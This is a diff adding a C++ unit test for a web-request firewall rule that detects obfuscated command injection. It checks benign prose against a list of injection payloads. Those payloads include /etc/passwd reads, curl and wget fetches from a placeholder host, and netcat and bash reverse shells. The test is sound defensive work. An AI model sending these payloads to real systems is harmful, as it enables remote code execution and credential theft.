@@ -597,6 +597,32 @@ TEST(BuiltinRulesMendTest, ScannerRowsMatchWholeSegmentsAndExactNames) {
   EXPECT_EQ(matchedRule("GET", "/download", "file=.env"), "kavren.scanner.paths");
 }
 
+// Row 71 is a separator followed by a command: prose and markdown with a bar, a semicolon or a command word
+// in them are not that idiom.
+TEST(BuiltinRulesMendTest, ObfuscatedCommandRowWantsTheSeparatorThenCommandIdiom) {
+  constexpr std::string_view kRow = "kavren.rce.obfuscated";
+  constexpr std::string_view kOrdinary[] = {
+      "| ID | Name |\n|----|------|\n| 1 | Tent |", "| id | name |\n| 42 | x |", "see ticket; id 42",
+      "I love dogs; cat people are fine too", "rainy day; curl up with a book", "a | bash the door",
+      "notes:\nid card lost\ncat food", "Steps: open the shell; cat is a command", "a|b|id-card",
+      "Release notes\n\ncurl is now 8.5", "ids; identity; idle"};
+  for (std::string_view text : kOrdinary) {
+    EXPECT_FALSE(matches(kRow, text)) << text;
+  }
+  EXPECT_EQ(matchedRule("POST", "/api/v1/issues/1/comments", {}, {{"Content-Type", "application/json"}},
+                        R"({"body":"| ID | Status |\n|----|--------|\n| 7 | open |","note":"see ticket; id 42"})"),
+            "");
+  constexpr std::string_view kAttacks[] = {
+      "1|id", "1;id;", "x||id", "x; id", "127.0.0.1\nid", "127.0.0.1\nwhoami", "x;w'h'o'a'm'i",
+      "x;c'a't /etc/passwd", "a|w\"g\"et http://x.example/s", "x;cu\\rl x.example", "x;b$@ash -i",
+      "x;cat /etc/passwd", "x|cat${IFS}/etc/passwd", "x; curl http://x.example/s.sh", "x; wget -q x.example/a",
+      "x| bash -i", "x;/bin/sh -c id", "x\n/bin/bash -i", "x;nc -e /bin/sh 10.0.0.1 4444", "x;$(id)",
+      "x%0aid", "x;i\"d", "cat$IFS/etc/passwd", "sh<<<id", "ip=1%26id", "ip=1.1.1.1&whoami"};
+  for (std::string_view text : kAttacks) {
+    EXPECT_TRUE(matches(kRow, text)) << text;
+  }
+}
+
 // "&" separates query and form pairs: a parameter whose name is a command word is not a command.
 TEST(BuiltinRulesMendTest, QueryPairSeparatorIsNotACommandSeparator) {
   constexpr std::string_view kOrdinary[] = {"page=2&cmd=view", "page=2&id=5", "a=1&sh=2", "a=b&cat=books",
